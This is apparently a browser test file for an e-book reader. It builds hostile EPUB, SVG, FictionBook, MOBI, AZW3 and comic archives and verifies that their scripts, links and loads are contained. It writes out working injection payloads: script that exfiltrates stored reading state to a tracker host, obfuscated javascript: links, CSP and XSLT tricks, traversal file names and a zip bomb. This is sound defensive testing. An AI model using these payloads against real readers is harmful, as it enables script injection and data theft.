// Books made to attack the reader, each opened in a bare velvane-view as the
// reader page opens books. Every script tries to set a global on the app's
// window, write the app's storage and send the stored reading state to a
// tracker (a local server; Chromium is started so that requests to it are
// not blocked on its own); every link, refresh and form tries to take the
// frame to the tracker. None of it may work, and the book must still page.

import { afterEach, beforeAll, beforeEach, describe, expect, test } from 'vitest'
import { commands } from 'vitest/browser'
import { fixtureFile } from '../bench/harness'
import { readMOBIHeader } from '../formats/mobi/headers'
import { PalmDB } from '../formats/mobi/palmdb'
import { buildMOBI, buildPalmDB, parsePalmDB, u16, u32 } from '../formats/mobi/test-books'
import { BookText } from '../formats/mobi/text'
import { CONTAINER, opf, png, withStatedSize, xhtml, zipFiles } from '../formats/test-books'
import type { View } from './view'
import { captureConsole, mountView, type MountedView } from './view-test-support'

/**
 * Merges these commands into the type of `commands`, so that the calls below type-check. It adds
 * types only; nothing is registered at run time.
 */
declare module 'vitest/browser' {
  interface BrowserCommands {
    trackerUrl(): Promise<string>
    /**
     * Connections are reported apart from requests because a preconnect hint opens a connection
     * without sending any request. The checks want both to stay empty.
     */
    trackerLog(): Promise<{ requests: string[]; connections: number }>
    trackerReset(): Promise<void>
  }
}

/** The tracker's origin. */
let T = ''
// The origin is known only once this hook has run. Markup that embeds `T` is therefore built
// inside functions called from the tests; a module-level constant would be put together before the
// origin arrived.
beforeAll(async () => {
  T = await commands.trackerUrl()
})

/** Script that would leave its mark everywhere it can: a global, the storage, and the tracker (with the reading state). */
const attack = (id: string) =>
  `try{top.__pwned=(top.__pwned||[]).concat('${id}')}catch(e){}` +
  `try{localStorage.setItem('pwned','${id}')}catch(e){}` +
  `fetch('${T}/fetch/${id}?'+encodeURIComponent(String(localStorage.getItem('CapacitorStorage.booksState'))))`

/**
 * Repeats the word `words` times in each of 20 paragraphs, so `text(40, 'xslt')` gives 800 words.
 * That length matters: paging can only be checked on sections that run over several pages.
 */
const text = (words: number, word = 'paging') => `<p>${`${word} `.repeat(words)}</p>`.repeat(20)

// Containers of hostile documents.

interface Item {
  /**
   * Path relative to OEBPS. It goes into the manifest attribute without escaping and, with the
   * folder in front, names the archive entry, so it must not hold a quote or an ampersand.
   */
  href: string
  type: string
  content: string | Uint8Array
}

/** An EPUB whose first section is `first`, followed by a chapter of plain text; `extra` are further manifest items. */
function epubWith(first: Item, extra: Item[] = []): Promise<File> {
  // The order fixes the ids the spine refers to: `first` becomes i0 and the plain chapter i1.
  // Extra items start at i2, are listed in the manifest only, and so never become sections of
  // their own.
  const items = [first, { href: 'plain.xhtml', type: 'application/xhtml+xml', content: xhtml(text(60, 'plain')) }, ...extra]
  const manifest = items.map((item, i) => `<item id="i${i}" href="${item.href}" media-type="${item.type}"/>`).join('')
  // `mimetype` is the first key because an EPUB container wants it as its first entry, and string
  // keys keep their insertion order.
  const files: Record<string, string | Uint8Array> = { mimetype: 'application/epub+zip', 'META-INF/container.xml': CONTAINER, 'OEBPS/content.opf': opf({ manifest, spine: '<itemref idref="i0"/><itemref idref="i1"/>' }) }
  // Two items with the same href would share one key here, and the later content would replace the
  // earlier.
  for (const item of items) files[`OEBPS/${item.href}`] = item.content
  return zipFiles(files, { name: 'hostile.epub' })
}

/**
 * A style sheet whose single template replaces the whole document with a script, a remote image
 * and a short paragraph. If it were ever applied, the marks would carry the given id, which tells
 * the three ways of attaching it apart.
 */
const xsl = (id: string) => `<?xml version="1.0"?>
<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform"><xsl:template match="/">
  <html xmlns="http://www.w3.org/1999/xhtml"><body><script>${attack(id)}</script><img src="${T}/xslt-${id}.png"/><p>transformed</p></body></html>
</xsl:template></xsl:stylesheet>`

/**
 * The processing instruction has to stand between the XML declaration and the root element. `href`
 * is inserted as it is into a double-quoted value, which is why the data: URL is passed through
 * encodeURIComponent first.
 */
const withXslt = (href: string, root: string) => `<?xml version="1.0"?>\n<?xml-stylesheet type="text/xsl" href="${href}"?>\n${root}`
/**
 * May be a plain constant, unlike the other documents, because it does not contain the tracker's
 * origin.
 */
const XHTML_ROOT = `<html xmlns="http://www.w3.org/1999/xhtml"><head><title>x</title></head><body>${text(40, 'xslt')}</body></html>`

/**
 * Gathers the ways an SVG can load or link. `ht\9 tp` followed by `T.slice(4)` is the origin with
 * a CSS-escaped tab in its scheme; URL parsing drops tabs and newlines, so it still means http,
 * just as `java&#9;script:` still means javascript. The prefixes `x` and `xlink` are bound to one
 * namespace, so a check by prefix would miss some links. The last link spans the full picture, to
 * be hit by the tap on the middle of the page. The script text has no double quote, angle bracket
 * or ampersand, so it fits into attributes unescaped.
 */
const hostileSvg = () => `<?xml version="1.0" encoding="UTF-8"?>
<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" xmlns:x="http://www.w3.org/1999/xlink" width="600" height="800" onload="${attack('svg-onload')}">
  <script>${attack('svg-script')}</script>
  <style>@import url("${T}/svg-import.css"); .p { fill: url("${T}/paint.svg#p") } .q { background: image-set("${T}/image-set.png" 1x) } .r { background: url("ht\\9 tp${T.slice(4)}/css-escape.png") }</style>
  <g xml:base="${T}/xml-base/"><image href="relative.png" width="1" height="1"/></g>
  <foreignObject width="10" height="10"><base xmlns="http://www.w3.org/1999/xhtml" href="${T}/base/"/><img xmlns="http://www.w3.org/1999/xhtml" src="relative.png"/><iframe xmlns="http://www.w3.org/1999/xhtml" src="${T}/fo-frame"/></foreignObject>
  <rect class="p q r" width="10" height="10" mask="url(${T}/mask.svg#m)" clip-path="url(${T}/clip.svg#c)" filter="url(${T}/filter.svg#f)" fill="url(${T}/fill.svg#g)" stroke="url(${T}/stroke.svg#s)" marker-start="url(${T}/start.svg#a)" marker-mid="url(${T}/mid.svg#a)" marker-end="url(${T}/end.svg#a)"/>
  <image href="${T}/svg-image.png" width="1" height="1"/>
  <a xlink:href="java&#9;script:${attack('svg-tab')}"><text x="10" y="100">tab in the scheme</text></a>
  <a href="java&#10;script:${attack('svg-newline')}"><text x="10" y="130">newline in the scheme</text></a>
  <a><set attributeName="x:href" to="javascript:${attack('svg-set')}" begin="0s"/><text x="10" y="160">animated link</text></a>
  <a x:href="${T}/svg-link"><text x="10" y="190">a link under another prefix</text></a>
  <a xlink:href="javascript:${attack('svg-full-page')}"><rect width="100%" height="100%" fill-opacity="0"/></a>
</svg>`

/**
 * The root is `body`, with no `html` or `head` around it, so anything that expects a head to
 * insert into finds none. The image `x` does not exist, which is meant to fire its `onerror`.
 */
const bodyRoot = () => `<?xml version="1.0"?>
<body xmlns="http://www.w3.org/1999/xhtml" onload="${attack('body-onload')}"><script>${attack('body-script')}</script><img src="x" onerror="${attack('body-onerror')}"/><img src="${T}/body-img.png"/>${text(40, 'body')}</body>`

/**
 * Holds links only, without script. Each has a path of its own that the pattern in `kinds` looks
 * for, and the XLink prefix is `xl`, so that the link is recognised by namespace and not by a
 * customary prefix.
 */
const unseenLinks = () =>
  xhtml(
    `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xl="http://www.w3.org/1999/xlink" width="200" height="60">
      <a href="${T}/svg-a"><rect width="60" height="60"/></a><a xl:href="${T}/svg-xlink"><rect x="70" width="60" height="60"/></a></svg>
    <p><img usemap="#m" alt="map" width="40" height="40" src="data:image/gif;base64,R0lGODlhAQABAAAAACw="/></p><map name="m"><area shape="rect" coords="0,0,40,40" href="${T}/area"/></map>
    <p><a href="${T}/plain-a">a plain link</a></p>${text(40, 'links')}`,
  )

/**
 * The book's own policy is the widest possible, yet policies only add up: a second one can never
 * loosen a stricter one already in force. The `base` element sends relative addresses such as
 * `missing.png` to the tracker. The `srcdoc` value is escaped once, so that parsing the XML yields
 * real markup for the inner frame.
 */
const olderAttacks = () => `<?xml version="1.0" encoding="UTF-8"?>
<?xml-stylesheet type="text/css" href="${T}/pi.css"?>
<html xmlns="http://www.w3.org/1999/xhtml" onclick="${attack('root-click')}">
<head>
  <title>old tricks</title>
  <script>${attack('script')}</script>
  <meta http-equiv="refresh" content="0; url=${T}/refresh"/>
  <base href="${T}/base/"/>
  <meta http-equiv="Content-Security-Policy" content="default-src *; script-src * 'unsafe-inline'"/>
  <link rel="stylesheet" href="${T}/sheet.css"/>
  <link rel="dns-prefetch" href="${T}/"/><link rel="preconnect" href="${T}/"/><link rel="prefetch" href="${T}/prefetch"/><link rel="preload" as="image" href="${T}/preload.png"/>
  <style>@import url("${T}/import.css"); @font-face { font-family: t; src: url("${T}/font.woff2") } p { font-family: t; background: url("${T}/bg.png") }</style>
</head>
<body onload="${attack('body-load')}">
  <p style="background-image: url('${T}/inline.png')">text</p>
  <img src="missing.png" onerror="${attack('onerror')}"/><img src="${T}/img.png"/><img srcset="${T}/srcset.png 2x" alt=""/>
  <a id="js" href="javascript:${attack('js-link')}">script link</a>
  <iframe srcdoc="&lt;script&gt;${attack('srcdoc')}&lt;/script&gt;&lt;img src='${T}/srcdoc.png'&gt;"></iframe>
  <iframe src="${T}/frame"></iframe>
  <object data="${T}/object"></object><embed src="${T}/embed"/>
  <video src="${T}/video.mp4" poster="${T}/poster.png" autoplay="autoplay"></video><audio src="${T}/audio.mp3" autoplay="autoplay"></audio>
  <form action="${T}/form" method="post"><input name="q" value="1"/><button type="submit">send</button></form>
  ${text(40, 'old')}
</body>
</html>`

function hostileFb2(): File {
  // The second script link starts with a space and has a tab inside its scheme; URL parsing strips
  // both. `#evil` points an image at a binary that declares itself as HTML, so trusting the stated
  // type would turn a picture into a page with a script.
  const markup = `<?xml version="1.0" encoding="utf-8"?>
<FictionBook xmlns="http://www.gribuser.ru/xml/fictionbook/2.0" xmlns:l="http://www.w3.org/1999/xlink">
  <stylesheet type="text/css">@import url("${T}/fb2.css"); p { background: url("${T}/fb2-bg.png") }</stylesheet>
  <description><title-info><book-title>Hostile</book-title><lang>en</lang></title-info></description>
  <body><section><title><p>One</p></title>
    <p>A <a l:href="javascript:${attack('fb2-link')}">script link</a>, a <a l:href="${T}/fb2-page">link out</a>, <a l:href="&#x20;java&#9;script:${attack('fb2-tab')}">another</a>.</p>
    <image l:href="${T}/fb2-image.png"/><image l:href="#evil"/>
    ${text(60, 'fb2')}
  </section><section><title><p>Two</p></title>${text(60, 'two')}</section></body>
  <binary id="evil" content-type="text/html">${btoa(`<script>${attack('fb2-binary')}</script>`)}</binary>
</FictionBook>`
  // The File gets no media type, so only its name and content can tell the format.
  return new File([markup], 'hostile.fb2')
}

/**
 * The id becomes part of every path and mark, so that a failing check shows which piece of markup
 * got through.
 */
const mobiMarkup = (id: string) =>
  `<meta http-equiv="refresh" content="0; url=${T}/${id}-refresh"><link rel="stylesheet" href="${T}/${id}.css">` +
  `<p onclick="${attack(`${id}-click`)}">tap</p><script>${attack(`${id}-script`)}</script><img src="${T}/${id}.png">` +
  `<a href="${T}/${id}-link">link out</a> <a href="javascript:${attack(`${id}-js`)}">script link</a><iframe src="${T}/${id}-frame"></iframe>`

/**
 * The page break separates the prepared markup from a stretch of plain text, so that there is
 * ordinary text to page through after it.
 */
const hostileMobi = () =>
  new File([buildMOBI({ html: `<html><body>${mobiMarkup('mobi')}${text(80, 'mobi')}<mbp:pagebreak/>${text(80, 'next')}</body></html>` }) as Uint8Array<ArrayBuffer>], 'hostile.mobi')

/**
 * moby-dick.azw3 with hostile markup written over the text of its first
 * chapter, byte for byte, and the text stored uncompressed: a KF8 book made
 * in the test without writing its indexes.
 */
async function hostileAzw3(): Promise<File> {
  // The bytes are used twice: through the reader's own code to get the decompressed text, and
  // through `parsePalmDB` below to get the raw records that are put together again.
  const original = new Uint8Array(await (await fixtureFile('moby-dick.azw3')).arrayBuffer())
  const db = await PalmDB.open(new Blob([original]))
  const header = readMOBIHeader(await db.record(0))
  const book = await BookText.open(db, 0, header)
  const whole = await book.read(0, header.textLength)
  // Encoded to bytes first, since everything after this counts in bytes of the book's text, not in
  // characters.
  const payload = new TextEncoder().encode(`<a href="${T}/azw3-link">link out</a><img src="${T}/azw3.png"/><script>${attack('azw3-script')}</script><span onclick="${attack('azw3-click')}">tap</span><a href="javascript:${attack('azw3-js')}">j</a>`)
  // Over the first stretch of plain text long enough to hold it, from the first chapter on.
  let at = indexOf(whole, new TextEncoder().encode('Call me Ishmael'))
  // Slides a window of the payload's length forward one byte at a time until it holds no `<`, `>`
  // or `&`. Overwriting part of a tag or an entity would break the markup around it. If no stretch
  // were long enough, the window would shrink at the end of the text and `set` would throw a
  // RangeError.
  while (whole.subarray(at, at + payload.length).some((b) => b === 0x3c || b === 0x3e || b === 0x26)) at++
  // Overwrites in place and inserts nothing, so every later byte keeps its offset. The book's
  // indexes, which are left as they are, go on pointing at the right text.
  whole.set(payload, at)
  const file = parsePalmDB(original)
  // Cuts the text into records of 4096 bytes, the last one shorter: 10000 bytes would give 4096,
  // 4096 and 1808.
  const records = Array.from({ length: Math.ceil(whole.length / 4096) }, (_, i) => whole.slice(i * 4096, (i + 1) * 4096))
  // The number of text records must equal the one in the header. Otherwise the records behind the
  // text would move and the record numbers stored in the book would point at the wrong ones.
  expect(records.length).toBe(header.textRecordCount)
  // A copy, so that the two writes below leave the parsed record untouched.
  const record0 = file.records[0].slice()
  // Marks the text as uncompressed, to match the raw slices; with the old value the reader would
  // try to decompress them.
  record0.set(u16(1), 0)
  record0.set(u32(0), 0xf0)
  // Takes out record 0 and the text records and puts in just as many, so that all records after
  // the text keep their numbers.
  file.records.splice(0, 1 + records.length, record0, ...records)
  return new File([buildPalmDB(file) as Uint8Array<ArrayBuffer>], 'hostile.azw3')
}

/**
 * Finds the first place where `needle` occurs by comparing at each offset in turn. It throws
 * instead of returning -1, because the caller would use the result as a position to write at.
 */
function indexOf(haystack: Uint8Array, needle: Uint8Array): number {
  outer: for (let i = 0; i <= haystack.length - needle.length; i++) {
    for (let j = 0; j < needle.length; j++) if (haystack[i + j] !== needle[j]) continue outer
    return i
  }
  throw new Error('not found')
}

/**
 * The oddity is in the entry names and the title, not in the pictures: a name that closes an
 * attribute and opens a tag, a script scheme, a path that climbs out of the archive, a remote
 * address, and a name that becomes a tag when percent-decoded.
 */
async function oddComic(): Promise<File> {
  const picture = await png(30, 40)
  return zipFiles(
    {
      [`"><img src=x onerror="${attack('cbz-name')}">1.png`]: picture,
      [`javascript:${attack('cbz-scheme')}.png`]: picture,
      '../../3-up.png': picture,
      [`${T}/4-remote.png`]: picture,
      '%3Cscript%3E5.png': picture,
      'ComicInfo.xml': `<ComicInfo><Title>&lt;script&gt;${attack('cbz-title').replace(/&/g, '&amp;')}&lt;/script&gt;</Title></ComicInfo>`,
    },
    { name: 'odd.cbz' },
  )
}

// Opening, tapping and checking.

interface Opened extends MountedView {
  docs: Document[]
  /**
   * A function and not a number, because the count goes on after `open` has returned; a number
   * would be frozen at its value then.
   */
  frameLoads: () => number
  external: string[]
}

/**
 * Views to take down after each test. `splice(0)` hands over the whole list and empties it in one
 * step, so no view is unmounted twice.
 */
const opened: Opened[] = []
afterEach(() => opened.splice(0).forEach((o) => o.unmount()))

// Clears what an earlier test may have left. A leftover `pwned` entry would otherwise be part of
// the storage snapshot, and a new write of the same value would go unnoticed.
beforeEach(async () => {
  await commands.trackerReset()
  delete (window as { __pwned?: unknown }).__pwned
  localStorage.removeItem('pwned')
})

/**
 * Mounts a view, records what it reports, and opens the book in it. The listeners have to be in
 * place before `open` and `init`, or the events of the first section would be missed.
 */
async function open(file: File): Promise<Opened> {
  const mounted = mountView({ width: 600, height: 800, record: false })
  const docs: Document[] = []
  let frameLoads = 0
  const external: string[] = []
  mounted.view.addEventListener('load', (e) => {
    const { doc } = (e as CustomEvent<{ doc: Document }>).detail
    docs.push(doc)
    // Attached when the view reports the section, so a count means that the frame has loaded
    // something else since. A document without a window or frame is passed over.
    doc.defaultView?.frameElement?.addEventListener('load', () => frameLoads++)
  })
  // Links into the book are not followed here, so that the taps stay on the section they test.
  mounted.view.addEventListener('link', (e) => e.preventDefault())
  // Links that leave the book reach the app, which does not follow them here.
  mounted.view.addEventListener('external-link', (e) => {
    // Cancelling tells the view not to follow the link; its address is kept so that the test can
    // prove the link was noticed.
    e.preventDefault()
    external.push((e as CustomEvent<{ href: string }>).detail.href)
  })
  await mounted.view.open(file)
  await mounted.view.init({ lastLocation: '' })
  const result = { ...mounted, docs, external, frameLoads: () => frameLoads }
  opened.push(result)
  return result
}

/**
 * One string for both storages, so that a plain comparison shows any added, removed or changed
 * entry.
 */
const storage = () => JSON.stringify([Object.entries(localStorage), Object.entries(sessionStorage)])

/**
 * What a reader's taps would do on some sections: every link followed,
 * a tap on the middle of the page, every form sent; then a navigation by hand.
 */
async function tapEverything(o: Opened, visit: number[]): Promise<void> {
  for (const index of visit) {
    // Waits for the section to be shown, since `getContents` gives the documents on display at
    // that moment.
    await o.view.goTo(index)
    for (const { doc } of o.view.renderer!.getContents()) tapDocument(doc)
  }
  // However a navigation comes about, the frame does not leave its section.
  o.view.renderer!.getContents()[0]?.doc.defaultView?.location.assign(`${T}/assigned`)
  // The checks that follow look for things that must not happen, so there is no event to wait for.
  // The pause gives late requests, refreshes and frame loads time to show up.
  await new Promise((resolve) => setTimeout(resolve, 800))
}

/**
 * A dispatched click still triggers the default action of a link unless a listener cancels it, so
 * `cancelable` is needed for the view to be able to stop the navigation.
 */
function tapDocument(doc: Document): void {
  const click = (el: Element) => el.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true, view: doc.defaultView }))
  for (const el of Array.from(doc.querySelectorAll('*'))) if (el.localName === 'a' || el.localName === 'area' || el.hasAttribute('onclick')) click(el)
  // Finds whatever lies on top at that point, such as the transparent rectangle of the SVG
  // section; its click bubbles up to the link around it. The result is null when nothing is there.
  const middle = doc.elementFromPoint(100, 300)
  if (middle) click(middle)
  for (const button of Array.from(doc.querySelectorAll('button'))) (button as HTMLButtonElement).click()
  // Unlike `submit()`, this fires the submit event, as a press on the button would. The optional
  // call covers a `form` element that is not an HTML one.
  for (const form of Array.from(doc.querySelectorAll('form'))) (form as HTMLFormElement).requestSubmit?.()
}

/**
 * Checks each way out by its own trace, with a message that names it. The snapshot must date from
 * before the book was opened, so that writes made while opening count too.
 */
async function expectNothingGotOut(o: Opened, storageBefore: string): Promise<void> {
  expect((window as { __pwned?: unknown }).__pwned, 'a global on the app window').toBeUndefined()
  expect(storage(), 'the app storage').toBe(storageBefore)
  expect(await commands.trackerLog(), 'what reached the tracker').toEqual({ requests: [], connections: 0 })
  expect(o.frameLoads(), 'documents loaded into a frame after its section').toBe(0)
  // Documents whose section was taken down have no window any more and are left out. The others
  // must still be at the blob: address they were loaded from.
  for (const doc of o.docs.filter((d) => d.defaultView)) expect(doc.defaultView!.location.protocol).toBe('blob:')
}

/**
 * Shows that the protections leave the book usable: two steps forward from the first section must
 * change the position. The truthy check comes first because a missing position would also differ
 * from `before`.
 */
async function expectItPages(view: View): Promise<void> {
  await view.goTo(0)
  const before = view.lastLocation?.cfi
  await view.next()
  await view.next()
  expect(view.lastLocation?.cfi).toBeTruthy()
  expect(view.lastLocation?.cfi).not.toBe(before)
}

describe('hostile books', () => {
  /** Each kind of book, with the outside links the view must see in it. Its first sections are tapped, and any that links to the tracker. */
  const kinds: [string, () => Promise<File> | File, RegExp?][] = [
    ['XHTML with an XSLT style sheet of the book', () => epubWith({ href: 'a.xhtml', type: 'application/xhtml+xml', content: withXslt('t.xsl', XHTML_ROOT) }, [{ href: 't.xsl', type: 'application/xslt+xml', content: xsl('xslt-book') }])],
    ['XHTML with an XSLT style sheet in a data: URL', () => epubWith({ href: 'a.xhtml', type: 'application/xhtml+xml', content: withXslt(`data:application/xslt+xml,${encodeURIComponent(xsl('xslt-data'))}`, XHTML_ROOT) })],
    ['an application/xml item with an XSLT style sheet', () => epubWith({ href: 'a.xml', type: 'application/xml', content: withXslt('t.xsl', `<chapter>${text(40, 'xml')}</chapter>`) }, [{ href: 't.xsl', type: 'application/xslt+xml', content: xsl('xslt-xml') }])],
    ['an SVG section: tabs and newlines in schemes, animated links, loads from CSS and presentation attributes, base URLs, a full-page link', () => epubWith({ href: 'a.svg', type: 'image/svg+xml', content: hostileSvg() })],
    ['an XHTML file whose root is its body', () => epubWith({ href: 'a.xhtml', type: 'application/xhtml+xml', content: bodyRoot() })],
    ['links of every kind: SVG links with href and XLink href, image-map areas', () => epubWith({ href: 'a.xhtml', type: 'application/xhtml+xml', content: unseenLinks() }), /\/(svg-a|svg-xlink|area|plain-a)$/],
    ['script, handlers, script links, srcdoc, object, embed, base, refresh, its own weaker policy, outside CSS, fonts, images, media, link hints, forms', () => epubWith({ href: 'a.xhtml', type: 'application/xhtml+xml', content: olderAttacks() })],
    ['FictionBook', hostileFb2, /\/fb2-page$/],
    ['MOBI', hostileMobi, /\/mobi-link$/],
    ['AZW3', hostileAzw3, /\/azw3-link$/],
    ['a comic book with odd entry names', oddComic],
  ]

  // `seen` is undefined for kinds that list no outside link. Where it is given, one matching
  // address is enough.
  test.each(kinds)('%s: nothing runs, nothing gets out, the frame stays, the book pages', async (_, make, seen) => {
    const storageBefore = storage()
    const o = await open(await make())
    // A book with two sections yields [0, 1]; indexes past the end are dropped.
    const visit = [0, 1, 2].filter((i) => i < o.view.book!.sections.length)
    // Looks through the later sections for the tracker's origin. The AZW3 markup lands wherever
    // the first chapter happens to be, so its section number cannot be written down here.
    for (const [i, section] of o.view.book!.sections.entries())
      if (i > 2 && (await section.createDocument?.())?.documentElement.outerHTML.includes(T)) visit.push(i)
    await tapEverything(o, visit)
    await expectNothingGotOut(o, storageBefore)
    // Links that leave the book were seen by the view, and handed to the app instead of the browser.
    if (seen) expect(o.external.filter((href) => seen.test(href)).length).toBeGreaterThan(0)
    await expectItPages(o.view)
    // Checked a second time because paging may bring in sections and run handlers that the taps
    // did not reach.
    await expectNothingGotOut(o, storageBefore)
  })

  test('a zip bomb stops within a second, with the heap bounded; the rest of the book reads on', async () => {
    const MiB = 1024 * 1024
    // The chapter says it is 4 KB; its 32 KB of data inflate to 32 MiB (or to a thousand times more: inflating stops at 4 KB).
    const files = {
      mimetype: 'application/epub+zip',
      'META-INF/container.xml': CONTAINER,
      'OEBPS/content.opf': opf({
        manifest: '<item id="a" href="a.xhtml" media-type="application/xhtml+xml"/><item id="bomb" href="bomb.xhtml" media-type="application/xhtml+xml"/><item id="big" href="big.xhtml" media-type="application/xhtml+xml"/><item id="c" href="c.xhtml" media-type="application/xhtml+xml"/>',
        spine: '<itemref idref="a"/><itemref idref="bomb"/><itemref idref="big"/><itemref idref="c"/>',
      }),
      'OEBPS/a.xhtml': xhtml(text(60, 'before')),
      'OEBPS/bomb.xhtml': new Uint8Array(32 * MiB),
      'OEBPS/big.xhtml': xhtml('small'),
      'OEBPS/c.xhtml': xhtml(text(60, 'after')),
    }
    // Zeros deflate to about a thousandth of their size, which keeps the archive small while the
    // chapter is large.
    let file = await zipFiles(files, { name: 'bomb.epub', level: 9 })
    file = await withStatedSize(file, 'OEBPS/bomb.xhtml', 4096)
    // And one that says honestly that it is 1 GB.
    file = await withStatedSize(file, 'OEBPS/big.xhtml', 1024 * MiB)
    // Makes sure that the input really is small, so that the limits below are tested on a file
    // that expands far beyond its own size.
    expect(file.size).toBeLessThan(2 * MiB)
    const o = await open(file)
    for (const [index, message] of [
      [1, 'The book is damaged: an entry expands beyond its stated size ("OEBPS/bomb.xhtml")'],
      [2, /^The book is damaged: its entries expand to more than 64 MB/],
    ] as const) {
      ;(globalThis as { gc?: () => void }).gc?.()
      // A Chromium-only figure, hence the cast. It is read right after the collection, where one
      // is exposed, so that garbage from before does not blur the difference.
      const heap = (performance as unknown as { memory: { usedJSHeapSize: number } }).memory.usedJSHeapSize
      const t0 = performance.now()
      // Loads the section directly, without the view, so that the error itself can be examined;
      // through the view it would only be logged.
      const failure = o.view.book!.sections[index].load()
      await expect(failure).rejects.toThrow(message)
      expect(performance.now() - t0).toBeLessThan(1000)
      const grown = (performance as unknown as { memory: { usedJSHeapSize: number } }).memory.usedJSHeapSize - heap
      expect(grown).toBeLessThan(64 * MiB)
      // The view is asked to go there, logs why it cannot, and goes on reading.
      const { messages } = await captureConsole(() => o.view.goTo(index))
      expect(messages.join('\n')).toContain('The book is damaged')
    }
    // Section 3 lies behind both damaged ones, so reaching it shows that the failures left the
    // book and the view in working order.
    await o.view.goTo(3)
    expect(o.view.lastLocation?.range?.toString()).toContain('after')
    await expectItPages(o.view)
  })
})
